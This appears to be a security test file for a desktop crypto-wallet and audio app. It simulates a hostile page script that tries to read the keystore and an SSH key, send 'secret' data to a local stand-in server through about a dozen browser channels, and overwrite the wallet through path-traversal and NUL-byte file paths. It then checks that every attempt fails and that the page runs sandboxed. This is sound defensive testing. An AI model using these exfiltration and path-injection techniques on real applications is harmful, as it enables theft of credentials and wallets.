// A page script that turned hostile, in the real window: it tries what an
// attacker would (read the user's files through korvel-audio, send data to a
// foreign server, overwrite the keystore through encrypt_audio, reach the
// host from a frame, save files through downloads), gets nowhere, and the
// normal page then still syncs, sends and plays audio. Nothing of the page
// is written to disk, and its web process runs in the sandbox.
import assert from 'node:assert/strict';
import { createServer } from 'node:http';
import { existsSync, mkdirSync, readdirSync, readFileSync, writeFileSync } from 'node:fs';
import { createRequire } from 'node:module';
import { join } from 'node:path';
import { after, before, describe, test } from 'node:test';
import { toneWav } from './fixtures.mjs';
import { APP, byTestId, freePort, importWallet, invoke, launchApp, openTab, pageText, press, sleep, typeInto, waitFor } from './harness.mjs';
import * as devnet from '../../devnet/lib/testing.mjs';

const ROOT = join(import.meta.dirname, '../..');
const { Wallet } = createRequire(join(ROOT, 'web/package.json'))('ethers');

const SYNCED_ZH = '余额与链上状态同步完成';
const NOTE = 'a private note nobody else may read';
const SSH_KEY = '-----BEGIN OPENSSH PRIVATE KEY-----\nb3BlbnNzaC1rZXktdjEAAAAABG5vbmUAAAAEbm9uZQ\n';

// Every file and directory under `dir`, relative to it.
function tree(dir) {
  return readdirSync(dir, { recursive: true }).map(String).sort();
}

// The processes of this machine: pid, parent and command line.
function processes() {
  const found = [];
  for (const name of readdirSync('/proc')) {
    if (!/^\d+$/.test(name)) continue;
    try {
      const stat = readFileSync(`/proc/${name}/stat`, 'utf8');
      const ppid = Number(stat.slice(stat.lastIndexOf(')') + 2).split(' ')[1]);
      const cmd = readFileSync(`/proc/${name}/cmdline`, 'utf8').split('\0');
      found.push({ pid: Number(name), ppid, cmd, environ: () => readFileSync(`/proc/${name}/environ`, 'utf8').split('\0') });
    } catch {
      // gone meanwhile
    }
  }
  return found;
}

describe('a hostile script in the real page', () => {
  let app;
  let session;
  let home;
  let music;
  let account;
  let foreign;
  let server;
  const received = [];
  const tone = toneWav(1);

  before(async () => {
    devnet.state();
    account = await devnet.freshAccount({ kvl: '10', native: '10' });
    const port = await freePort();
    foreign = `http://127.0.0.1:${port}`;
    server = createServer((req, res) => {
      received.push(`${req.method} ${req.url}`);
      res.setHeader('Access-Control-Allow-Origin', '*');
      res.end('ok');
    });
    server.on('upgrade', (req, socket) => {
      received.push(`UPGRADE ${req.url}`);
      socket.destroy();
    });
    await new Promise((resolve) => server.listen(port, '127.0.0.1', resolve));
    app = await launchApp();
    session = app.session;
    home = app.home;
    music = join(home, 'music');
    mkdirSync(music);
    writeFileSync(join(music, 'tone.wav'), tone);
    writeFileSync(join(home, 'notes.txt'), NOTE);
    mkdirSync(join(home, '.ssh'), { mode: 0o700 });
    writeFileSync(join(home, '.ssh', 'id_ed25519'), SSH_KEY, { mode: 0o600 });
    await importWallet(session, account.privateKey, 'hostile-password');
  });
  after(async () => {
    await app?.close();
    server?.close();
  });

  const statusLine = () => pageText(session, byTestId('status-line'));

  test('reads none of the user\'s files through korvel-audio', async () => {
    const targets = [join(home, '.korvel', 'wallet.json'), join(home, 'notes.txt'), join(home, '.ssh', 'id_ed25519'), '/proc/self/status'];
    const results = await session.executeAsync(
      `const [paths, done] = arguments;
       Promise.all(paths.map(async (path) => {
         try {
           const response = await fetch('korvel-audio://' + path);
           return { path, status: response.status, body: await response.text() };
         } catch (error) {
           return { path, failed: String(error) };
         }
       })).then(done);`,
      [targets],
    );
    for (const result of results) {
      assert.ok(result.failed || result.status !== 200, JSON.stringify(result));
      assert.ok(!String(result.body ?? '').includes('ciphertext') && !String(result.body ?? '').includes(NOTE), result.path);
    }
  });

  test('sends nothing to a foreign server, by any of the ways a page has', async () => {
    const outcome = await session.executeAsync(
      `const [base, done] = arguments;
       const violations = [];
       document.addEventListener('securitypolicyviolation', (e) => violations.push(e.effectiveDirective));
       const settle = (promise) => promise.then(() => 'succeeded', (e) => 'failed: ' + e);
       const element = (tag, props) => new Promise((resolve) => {
         const node = Object.assign(document.createElement(tag), props);
         node.onload = () => resolve('succeeded');
         node.onerror = () => resolve('failed');
         document.body.appendChild(node);
         setTimeout(() => resolve('no answer'), 2000);
       });
       (async () => {
         const attempts = {
           fetch: await settle(fetch(base + '/fetch', { method: 'POST', body: 'secret' })),
           fetchNoCors: await settle(fetch(base + '/no-cors', { method: 'POST', mode: 'no-cors', body: 'secret' })),
           xhr: await new Promise((resolve) => {
             const xhr = new XMLHttpRequest();
             xhr.onload = () => resolve('succeeded');
             xhr.onerror = () => resolve('failed');
             try { xhr.open('POST', base + '/xhr'); xhr.send('secret'); } catch (e) { resolve('failed: ' + e); }
           }),
           beacon: (() => { try { return String(navigator.sendBeacon(base + '/beacon', 'secret')); } catch (e) { return 'failed: ' + e; } })(),
           image: await element('img', { src: base + '/image?secret' }),
           script: await element('script', { src: base + '/script.js' }),
           style: await element('link', { rel: 'stylesheet', href: base + '/style.css' }),
           // A refused frame still fires its load event (it shows an error
           // page), so for frames only the server and the report tell.
           frame: (document.body.appendChild(Object.assign(document.createElement('iframe'), { src: base + '/frame' })), 'added'),
           media: await element('audio', { src: base + '/media.mp3' }),
           font: await settle(Promise.resolve().then(() => new FontFace('Exfil', 'url(' + base + '/font.woff2)').load())),
           socket: await new Promise((resolve) => {
             try {
               const ws = new WebSocket(base.replace('http:', 'ws:') + '/socket');
               ws.onopen = () => resolve('succeeded');
               ws.onerror = () => resolve('failed');
             } catch (e) { resolve('failed: ' + e); }
           }),
           events: await new Promise((resolve) => {
             try {
               const source = new EventSource(base + '/events');
               source.onopen = () => resolve('succeeded');
               source.onerror = () => { source.close(); resolve('failed'); };
             } catch (e) { resolve('failed: ' + e); }
           }),
         };
         const form = Object.assign(document.createElement('form'), { action: base + '/form', method: 'post' });
         document.body.appendChild(form);
         try { form.submit(); } catch (e) { attempts.form = 'failed: ' + e; }
         try { location.href = base + '/navigation'; } catch (e) { attempts.navigation = 'failed: ' + e; }
         await new Promise((r) => setTimeout(r, 1500));
         return { attempts, violations: [...new Set(violations)].sort() };
       })().then(done, (e) => done({ error: String(e) }));`,
      [foreign],
    );
    assert.equal(outcome.error, undefined, outcome.error);
    for (const [way, result] of Object.entries(outcome.attempts)) assert.notEqual(result, 'succeeded', way);
    await sleep(500);
    assert.deepEqual(received, []);
    // The policy, not a network failure, stopped them.
    for (const directive of ['connect-src', 'img-src', 'script-src-elem', 'frame-src', 'media-src', 'font-src', 'form-action']) {
      assert.ok(outcome.violations.includes(directive), `${directive} in ${outcome.violations}`);
    }
    assert.equal(await session.url(), 'korvel-app://localhost/index.html');
  });

  test('the host is reachable from the page itself only: no message channel in the page\'s world or a frame', async () => {
    const seen = await session.execute(`
      const frame = document.createElement('iframe');
      document.body.appendChild(frame);
      const inFrame = { webkit: typeof frame.contentWindow.webkit, host: typeof frame.contentWindow.korvelHost };
      frame.remove();
      return { webkit: typeof window.webkit, host: typeof window.korvelHost, inFrame };`);
    assert.deepEqual(seen, { webkit: 'undefined', host: 'object', inFrame: { webkit: 'undefined', host: 'undefined' } });
  });

  test('encrypt_audio writes neither into the data directory nor through a NUL', async () => {
    const keystore = join(home, '.korvel', 'wallet.json');
    const stored = readFileSync(keystore);
    const dataDir = tree(join(home, '.korvel'));
    const before = tree(music);
    const attempts = [
      { inputPath: join(music, 'tone.wav'), outputPath: keystore },
      { inputPath: join(music, 'tone.wav'), outputPath: join(home, '.korvel', 'new.kvl') },
      { inputPath: join(music, 'tone.wav'), outputPath: join(music, '..', '.korvel', 'wallet.json') },
      { inputPath: join(music, 'tone.wav'), outputPath: join(music, 'out.kvl') + '\u0000.txt' },
      { inputPath: join(music, 'tone.wav') + '\u0000', outputPath: join(music, 'out.kvl') },
    ];
    for (const args of attempts) {
      const answer = await invoke(session, 'encrypt_audio', args);
      assert.equal(typeof answer.error, 'string', JSON.stringify(answer));
    }
    assert.deepEqual(readFileSync(keystore), stored);
    assert.deepEqual(tree(join(home, '.korvel')), dataDir);
    assert.deepEqual(tree(music), before);
  });

  test('a download the page starts is cancelled before anything reaches the disk', async () => {
    const before = tree(home);
    await session.execute(`
      for (const [name, href] of [['exfil-blob.txt', URL.createObjectURL(new Blob(['secret']))], ['exfil-data.txt', 'data:text/plain,secret']]) {
        const a = Object.assign(document.createElement('a'), { href, download: name });
        document.body.appendChild(a);
        a.click();
      }`);
    await sleep(1500);
    assert.deepEqual(tree(home), before);
  });

  test('afterwards the page still syncs and sends', async () => {
    await press(session, byTestId('sync-button'));
    await waitFor(async () => (await statusLine()) === SYNCED_ZH, { what: 'the sync', timeout: 60000 });

    const recipient = Wallet.createRandom().address;
    await session.click(await session.find(`${byTestId('transfer-asset')} option[value="token"]`));
    await typeInto(session, byTestId('transfer-recipient'), recipient);
    await typeInto(session, byTestId('transfer-amount'), '1.5');
    await press(session, byTestId('send-button'));
    const hash = await waitFor(() => pageText(session, `${byTestId('tx-confirmation')} .mono`), { what: 'the confirmation box', timeout: 60000 });
    assert.match(hash, /^0x[0-9a-f]{64}$/);
  });

  test('afterwards the page still protects audio and plays the protected and the plain file', async () => {
    await openTab(session, 'nfts');
    await typeInto(session, '#encrypt-input', join(music, 'tone.wav'));
    await typeInto(session, '#encrypt-output', join(music, 'tone.kvl'));
    await press(session, byTestId('encrypt-audio'));
    await waitFor(async () => (await pageText(session, byTestId('encrypt-result'))) === '加密成功！文件已保存至输出路径。', {
      what: 'the encryption',
      timeout: 60000,
    });
    for (const file of ['tone.kvl', 'tone.wav']) {
      await typeInto(session, '#player-path', join(music, file));
      await waitFor(() => session.execute('return document.querySelector(arguments[0])?.getAttribute("src")?.startsWith("blob:")', [byTestId('player-audio')]), {
        what: `${file} in the player`,
        timeout: 30000,
      });
      const played = await session.executeAsync(
        `const done = arguments[0];
         const audio = document.querySelector('[data-testid=player-audio]');
         audio.currentTime = 0;
         audio.play().then(() => setTimeout(() => { audio.pause(); done({ time: audio.currentTime, error: audio.error && audio.error.code }); }, 600),
                           (e) => done({ failed: String(e) }));`,
      );
      assert.equal(played.error, null, `${file}: ${JSON.stringify(played)}`);
      assert.ok(played.time > 0.2, `${file}: ${JSON.stringify(played)}`);
    }
  });

  test('nothing of the page was written to disk, and its web process runs in the sandbox', () => {
    const fixtures = ['.korvel', '.korvel/cache.db', '.korvel/wallet.json', '.ssh', '.ssh/id_ed25519', 'music', 'music/tone.kvl', 'music/tone.wav', 'notes.txt'];
    // Not the page's: GTK's settings store, the sound client's cookie,
    // GStreamer's plug-in registry, and the sandbox launcher's notes for the
    // desktop portal (in the runtime directory on a desktop, under ~/.cache
    // without one).
    const toolkit = /^\.cache($|\/(dconf|pulse|gstreamer-1\.0|\.flatpak)($|\/))/;
    assert.deepEqual(tree(home).filter((path) => !fixtures.includes(path) && !toolkit.test(path)), []);

    const all = processes();
    const ours = all.find((p) => p.cmd[0] === APP && p.environ().includes(`HOME=${home}`));
    assert.ok(ours, 'the app process');
    const parentOf = new Map(all.map((p) => [p.pid, p.ppid]));
    const ancestors = (pid) => {
      const chain = [];
      for (let at = parentOf.get(pid); at !== undefined && at > 1; at = parentOf.get(at)) chain.push(at);
      return chain;
    };
    const webProcesses = all.filter((p) => p.cmd[0].endsWith('/WebKitWebProcess') && ancestors(p.pid).includes(ours.pid));
    assert.ok(webProcesses.length > 0, 'a web process of the app');
    for (const web of webProcesses) {
      const below = ancestors(web.pid);
      const sandbox = below.slice(0, below.indexOf(ours.pid)).map((pid) => all.find((p) => p.pid === pid)?.cmd[0]);
      assert.ok(sandbox.includes('/usr/bin/bwrap'), `web process ${web.pid} runs under ${sandbox.join(' > ') || 'the app itself'}`);
      // What the web process sees as its file system: none of the user's files.
      if (process.getuid() === 0) {
        for (const file of ['.korvel/wallet.json', 'notes.txt', '.ssh/id_ed25519']) {
          assert.equal(existsSync(`/proc/${web.pid}/root${join(home, file)}`), false, file);
        }
      }
    }
  });
});
